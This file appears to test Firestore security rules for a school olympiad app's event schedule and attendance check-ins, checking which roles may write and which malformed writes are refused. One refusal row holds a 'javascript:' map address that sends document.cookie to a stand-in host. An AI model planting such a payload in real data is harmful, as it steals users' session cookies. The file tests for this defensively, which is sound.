// The schedule's rules in firestore.rules on the real Cloud Firestore emulator: who may write
// events, and the writes a client imitating the app could try.
import { assertFails, assertSucceeds } from '@firebase/rules-unit-testing';
import { deleteDoc, doc, getDoc, setDoc, terminate, Timestamp, updateDoc, type Firestore } from 'firebase/firestore';
import { cairoDayKey } from '../../core/utils/cairo_time';
import { SchoolYear } from '../../core/utils/school_year';
import { aCompetitionEvent } from '../../models/event_day_fixtures';
import { anonymousFirestore, asOwner, firestoreAs, openTestEnvironment, type RulesTestEnvironment } from './emulator_test_env';
import { toStored } from './hosted_store';

/**
 * The keys are the callers the test tables name; the uid may differ from the key, as 'super' does
 * for superAdmin, so tests read ACCOUNTS[who].uid rather than use the key. The number is handed to
 * the client at sign-in, while role and permissions go into the seeded users record.
 */
const ACCOUNTS = {
  family: { uid: 'family', phone: '+201011111111', role: 'student' },
  poster: { uid: 'poster', phone: '+201015555555', role: 'sub_admin', permissions: ['manage_posts'] },
  resulter: { uid: 'resulter', phone: '+201019191919', role: 'sub_admin', permissions: ['manage_results'] },
  superAdmin: { uid: 'super', phone: '+201017777777', role: 'super_admin' },
  viewer: { uid: 'viewer', phone: '+201013131313', role: 'sub_admin', permissions: ['view_registrations'] },
  // Taken off the list in config/roles; its record still says super admin.
  removedSuper: { uid: 'removed-super', phone: '+201017171717', role: 'super_admin' },
  // A sub-admin whose role was revoked: its record keeps the permissions it held.
  revoked: { uid: 'revoked', phone: '+201014141414', role: 'student', permissions: ['view_registrations'] },
} as const;
/**
 * 'nobody' has no entry in ACCOUNTS, so as() has to branch on it before it looks an account up.
 */
type Who = keyof typeof ACCOUNTS | 'nobody';

/**
 * Builds an event as the store holds it, by default written by 'resulter' and dated now. The given
 * fields are spread last, so { createdBy: 'super' } replaces the default author. They pass through
 * the model, so a value of a wrong kind has to be added to the result instead.
 */
const stored = (fields: Parameters<typeof aCompetitionEvent>[0] = {}) => {
  // Cut to the whole second: 1,700,000,000,987 ms becomes 1,700,000,000,000. Both dates take this
  // one value, so they are equal unless a case overrides them.
  const at = new Date(Math.floor(Date.now() / 1000) * 1000);
  return toStored(aCompetitionEvent({ createdBy: 'resulter', createdAt: at, updatedAt: at, ...fields }).toFirestore()) as Record<
    string,
    unknown
  >;
};

const DAY_MS = 86_400_000;
// The moment of the check-ins written here, and its Cairo day as the gate's phone names it: one
// moment for the whole file, so that a run across Cairo's midnight keeps the two together.
const MOMENT = new Date();
/**
 * Serves both as the day field and as the tail of the document id, which the accepted check-ins
 * keep equal.
 */
const TODAY = cairoDayKey(MOMENT);

/**
 * Passing another day changes the day field alone; checkedInAt stays at MOMENT. So
 * checkIn('approved', '2099-01-15') is a check-in made now for a future day, and a case that needs
 * a matching past moment passes checkedInAt in fields, which are spread last.
 */
const checkIn = (formId: string, day = TODAY, fields: Record<string, unknown> = {}) => ({
  formId,
  day,
  fullName: 'ليلى',
  sport: 'سباحة',
  stage: 'إعدادي',
  gender: 'أنثى',
  checkedInBy: 'viewer',
  checkedInAt: Timestamp.fromDate(MOMENT),
  ...fields,
});

let env: RulesTestEnvironment;
/**
 * The clients opened by the running test, collected by as() so that afterEach can close them.
 */
let clients: Firestore[];

// One environment serves all tests of the file; what separates them is the clearing and seeding in
// beforeEach.
beforeAll(async () => {
  env = await openTestEnvironment('demo-velmora-event-rules');
});
afterAll(async () => env.cleanup());

beforeEach(async () => {
  clients = [];
  // Has to come before the seeding. A document left by an earlier test, such as events/new, would
  // turn the next test's create into an update, which is judged by other conditions.
  await env.clearFirestore();
  // These writes go past the rules, so the data may hold states a client could not write, such as
  // an event that is already cancelled when it is created.
  await asOwner(env, async (db) => {
    // rest holds the permissions where the account has them, so the records of the family and the
    // super admins get no permissions key at all.
    for (const { uid, phone, role, ...rest } of Object.values(ACCOUNTS)) {
      await setDoc(doc(db, 'users', uid), { uid, phone, role, createdAt: Timestamp.now(), displayName: uid, ...rest });
    }
    // The store takes the super admin's power from this list alone.
    await setDoc(doc(db, 'config', 'roles'), { superAdminPhones: [ACCOUNTS.superAdmin.phone] });
    await setDoc(doc(db, 'events', 'open'), stored());
    await setDoc(doc(db, 'events', 'cancelled'), stored({ cancelled: true }));
    const season = SchoolYear.current;
    // The three forms differ in what a check-in depends on: this one is approved in the current
    // season, the next is still pending, and the third is approved but belongs to 2000/2001.
    await setDoc(doc(db, 'registrations', 'approved'), { userId: 'family', status: 'approved', fullName: 'ليلى', schoolYear: season });
    await setDoc(doc(db, 'registrations', 'pending'), { userId: 'family', status: 'pending', fullName: 'سامي', schoolYear: season });
    await setDoc(doc(db, 'registrations', 'last-season'), { userId: 'family', status: 'approved', fullName: 'هدى', schoolYear: '2000/2001' });
    // An existing check-in for the read, change and delete test. Its moment is MOMENT although its
    // day is 2026-01-01, which is possible because this write is not judged by the rules.
    await setDoc(doc(db, 'attendance', 'approved_2026-01-01'), checkIn('approved', '2026-01-01'));
  });
});
afterEach(async () => {
  // Closes every client the test opened, so that connections do not pile up over the many table
  // rows.
  await Promise.all(clients.map((client) => terminate(client)));
});

/**
 * Opens a new client at each call. A test that needs several steps from one client keeps the
 * returned value, as the change-and-cancel test does.
 */
function as(who: Who): Firestore {
  const client = who === 'nobody' ? anonymousFirestore(env) : firestoreAs(env, ACCOUNTS[who].uid, ACCOUNTS[who].phone);
  clients.push(client);
  return client;
}

describe('events', () => {
  it.each([
    ['a family', 'family', true],
    ['nobody signed in', 'nobody', false],
  ] as const)('%s (as %s) reading the schedule: allowed %s', async (_, who, allowed) => {
    // The request is started once and its promise handed to the one assertion that fits the row,
    // so allowed and refused rows run the same read.
    const read = getDoc(doc(as(who), 'events', 'open'));
    await (allowed ? assertSucceeds(read) : assertFails(read));
  });

  it.each([
    ['the results permission', 'resulter', true],
    ['the super admin', 'superAdmin', true],
    ['only the posts permission', 'poster', false],
    ['a family', 'family', false],
  ] as const)('creating an event with %s (as %s): allowed %s', async (_, who, allowed) => {
    // The author is the caller itself, so a refusal of the poster or the family comes from the
    // missing permission and not from a foreign name.
    const create = setDoc(doc(as(who), 'events', 'new'), stored({ createdBy: ACCOUNTS[who].uid }));
    await (allowed ? assertSucceeds(create) : assertFails(create));
  });

  it.each([
    ['in another staff member’s name', { createdBy: 'super' }],
    ['already cancelled', { cancelled: true }],
    ['dated a day back', { createdAt: new Date(Date.now() - 86_400_000), updatedAt: new Date(Date.now() - 86_400_000) }],
    ['without a venue', { venue: '' }],
  ])('an event %s is refused', async (_, fields) => {
    // Written by 'resulter', who may create events, so each row is refused for its field alone.
    await assertFails(setDoc(doc(as('resulter'), 'events', 'new'), stored(fields)));
  });

  it.each([
    ['a venue that is no text', { venue: 7 }],
    ['stages that are no list', { stages: 'إعدادي' }],
    ['a key of its own', { winner: 'x' }],
    // The school's vocabulary, as the schedule's screens offer it: nothing else reaches every family's list.
    ['a sport the olympiad does not hold', { sport: 'شطرنج' }],
    ['a sport of a hundred thousand letters', { sport: 'س'.repeat(100_000) }],
    ['a stage the school does not have', { stages: ['إعدادي', 'جامعي'] }],
    ['a stage that is a map', { stages: [{ stage: 'إعدادي' }] }],
    ['a gender of its own', { gender: 'مختلط' }],
    // Every family's phone opens the map address when tapped: only a web address, as the editor allows.
    ['a map address that runs a script', { mapUrl: 'javascript:fetch("https://x.example/?"+document.cookie)' }],
    ['a map address of plain http', { mapUrl: 'http://maps.example/venue' }],
    ['a map address with a space in it', { mapUrl: 'https://maps.example/a b' }],
  ])('an event with %s is refused', async (_, extra) => {
    // The extra keys are spread over the stored form and do not pass through the model, so a
    // number as venue or a map as stage reaches the store exactly as written here.
    await assertFails(setDoc(doc(as('resulter'), 'events', 'new'), { ...stored(), ...extra }));
  });

  it.each([
    ['for every stage and both genders', { stages: [], gender: '' }],
    ['for every stage of the school', { stages: ['روضة', 'ابتدائي', 'إعدادي', 'ثانوي'] }],
    ['with a map address', { mapUrl: 'https://maps.example/?q=30.04,31.23' }],
  ])('an event %s is stored', async (_, fields) => {
    // The accepted counterpart of the refusals above: with the same caller and the same base event
    // the write goes through, so those refusals are due to the changed field.
    await assertSucceeds(setDoc(doc(as('resulter'), 'events', 'new'), stored(fields)));
  });

  it('an event is not changed to a sport the olympiad does not hold', async () => {
    // updatedAt moves along as in the accepted updates, which leaves the sport as the reason for
    // the refusal.
    await assertFails(updateDoc(doc(as('resulter'), 'events', 'open'), { sport: 'شطرنج', updatedAt: Timestamp.now() }));
  });

  it('a holder of the results permission changes and cancels an event, keeping its author', async () => {
    const db = as('resulter');
    await assertSucceeds(updateDoc(doc(db, 'events', 'open'), { venue: 'الصالة', updatedAt: Timestamp.now() }));
    await assertFails(updateDoc(doc(db, 'events', 'open'), { createdBy: 'super', updatedAt: Timestamp.now() }));
    // Cancelling comes last, so that the two updates before it act on an event that is still open.
    await assertSucceeds(updateDoc(doc(db, 'events', 'open'), { cancelled: true, updatedAt: Timestamp.now() }));
  });

  it('a cancelled event is not reopened, and no event is deleted', async () => {
    // Tried as the super admin, so the refusals do not stem from a lacking permission.
    const db = as('superAdmin');
    await assertFails(updateDoc(doc(db, 'events', 'cancelled'), { cancelled: false, updatedAt: Timestamp.now() }));
    await assertFails(deleteDoc(doc(db, 'events', 'open')));
  });

  it('a family may not change an event', async () => {
    await assertFails(updateDoc(doc(as('family'), 'events', 'open'), { cancelled: true, updatedAt: Timestamp.now() }));
  });
});

describe('attendance', () => {
  it.each([
    ['the view permission', 'viewer', true],
    ['the super admin', 'superAdmin', true],
    ['only the results permission', 'resulter', false],
    ['a family', 'family', false],
    ['a super admin taken off the list', 'removedSuper', false],
    ['the view permission of a revoked sub-admin', 'revoked', false],
  ] as const)('checking a student in with %s (as %s): allowed %s', async (_, who, allowed) => {
    // checkedInBy names the caller, so each refused row is refused for who is signed in. The id
    // joins form and day, as in approved_2026-01-16.
    const write = setDoc(doc(as(who), 'attendance', `approved_${TODAY}`), checkIn('approved', TODAY, { checkedInBy: ACCOUNTS[who].uid }));
    await (allowed ? assertSucceeds(write) : assertFails(write));
  });

  // The rows are built while the file loads, before any data is seeded. They take their day from
  // TODAY, and each breaks one condition of a check-in that 'viewer' could otherwise store.
  it.each([
    ['of a form not approved', `pending_${TODAY}`, checkIn('pending')],
    ['of a missing form', `gone_${TODAY}`, checkIn('gone')],
    ['of a form approved in an earlier season', `last-season_${TODAY}`, checkIn('last-season')],
    ['under another id than form and day', 'approved_2026-01-16', checkIn('approved')],
    ['in another staff member’s name', `approved_${TODAY}`, checkIn('approved', TODAY, { checkedInBy: 'super' })],
    ['dated three days back', `approved_${TODAY}`, checkIn('approved', TODAY, { checkedInAt: Timestamp.fromMillis(Date.now() - 3 * DAY_MS) })],
    ['for a day ahead, made now', 'approved_2099-01-15', checkIn('approved', '2099-01-15')],
    ['for a week back, made now', `approved_${cairoDayKey(new Date(MOMENT.getTime() - 7 * DAY_MS))}`, checkIn('approved', cairoDayKey(new Date(MOMENT.getTime() - 7 * DAY_MS)))],
    ['for a day that names no date', 'approved_2026-13-45', checkIn('approved', '2026-13-45')],
    ['with a key of its own', `approved_${TODAY}`, { ...checkIn('approved'), note: 'x' }],
  ])('a check-in %s is refused', async (_, id, fields) => {
    await assertFails(setDoc(doc(as('viewer'), 'attendance', id), fields));
  });

  it('a check-in made off the network yesterday is stored when the phone is back, under its own day', async () => {
    // One moment gives both the day and checkedInAt, so the two agree. A day back is accepted
    // here, while the table above has three days back refused; the limit lies between.
    const moment = new Date(Date.now() - DAY_MS);
    const day = cairoDayKey(moment);
    await assertSucceeds(setDoc(doc(as('viewer'), 'attendance', `approved_${day}`), checkIn('approved', day, { checkedInAt: Timestamp.fromDate(moment) })));
  });

  it('a check-in is read by staff holding the view permission, and never changed or removed', async () => {
    // Each call signs in anew, so the four steps below run on four clients against the same
    // document.
    const ref = (who: Who) => doc(as(who), 'attendance', 'approved_2026-01-01');
    await assertSucceeds(getDoc(ref('viewer')));
    await assertFails(getDoc(ref('family')));
    await assertFails(updateDoc(ref('viewer'), { fullName: 'غيره' }));
    // The removal is tried as the super admin and the change as a holder of the view permission,
    // both of whom may write check-ins, so a stored one is final for them too.
    await assertFails(deleteDoc(ref('superAdmin')));
  });
});
